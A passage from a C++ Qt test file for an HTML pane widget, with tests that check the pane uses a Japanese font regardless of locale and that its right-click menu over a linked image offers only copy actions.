        if (writer >= 0) {
            ::close(writer);
        }
    }
}

// Under the C locale too the panes use the Japanese font the set-up installs.
TEST_F(HtmlViewTest, PanesUseTheJapaneseFontWhateverTheLocale) {
    m_view->Navigate(Listing() + QStringLiteral("#L4"));
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    const QString widths =
        Evaluate(m_view,
                 QStringLiteral("(function () { var out = [];"
                                " ['', 'IPAPGothic', 'DejaVu Sans'].forEach(function (font) {"
                                "  var s = document.createElement('span');"
                                "  s.textContent = 'Dravolin 番組表 NHK総合 0123 ﾆｭｰｽ';"
                                "  if (font) s.style.fontFamily = font;"
                                "  document.body.appendChild(s);"
                                "  out.push(s.getBoundingClientRect().width); s.remove(); });"
                                " return out.join(' '); })()"))
            .toString();
    const QStringList three = widths.split(u' ');
    ASSERT_EQ(three.size(), 3) << widths.toStdString();
    EXPECT_EQ(three[0], three[1]) << widths.toStdString();
    EXPECT_NE(three[1], three[2]) << widths.toStdString();
}

} // namespace

#include <QMenu>
#include <QWebEngineView>

namespace {

// The pane's menu over a linked picture offers what works there (copying) and nothing that would
// do nothing in a pane: saving, the page source, a new window or tab, the inspector.
TEST_F(HtmlViewTest, MenuOffersOnlyWhatWorks) {
    WriteOther(QStringLiteral("html/10820031116.htm"),
               "<TITLE>menu</TITLE><BODY style='margin:0'><A HREF='10820031113.htm'><IMG "
               "SRC='../image/ch.png' WIDTH='300' HEIGHT='200'></A></BODY>");
    m_view->Navigate(Path(QStringLiteral("html/10820031116.htm")));
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    ASSERT_TRUE(QTest::qWaitFor(
        [&] { return Evaluate(m_view, QStringLiteral("document.images[0].complete")).toBool(); },
        kLoadTimeoutMs));
    QWidget* surface = m_view->findChild<QWebEngineView*>()->focusProxy();
    ASSERT_NE(surface, nullptr);
    QMenu* menu = nullptr;
    const auto shownMenu = [&] {
        for (QWidget* window : QApplication::topLevelWidgets()) {
            if (auto* found = qobject_cast<QMenu*>(window); found && found->isVisible()) {
                menu = found;
                return true;
            }
        }
        return false;
    };
    QTest::mousePress(surface, Qt::RightButton, {}, QPoint(60, 60));
    QTest::mouseRelease(surface, Qt::RightButton, {}, QPoint(60, 60));
    ASSERT_TRUE(QTest::qWaitFor(shownMenu, kLoadTimeoutMs));
    QStringList texts;
    for (const QAction* action : menu->actions()) {
        if (!action->isSeparator()) {
            texts << action->text();
        }
    }
    menu->close();
    EXPECT_TRUE(texts.contains(QStringLiteral("リンクのアドレスをコピー")))
        << texts.join(u',').toStdString();
    EXPECT_TRUE(texts.contains(QStringLiteral("画像をコピー"))) << texts.join(u',').toStdString();
    for (const char* nothing :
         {"ページを保存", "ページのソースを表示", "新しいウィンドウでリンクを開く",
          "新しいタブでリンクを開く", "リンクを保存", "画像を保存", "検証"}) {
        EXPECT_FALSE(texts.contains(QString::fromUtf8(nothing)))
            << nothing << " in " << texts.join(u',').toStdString();
    }
}

} // namespace
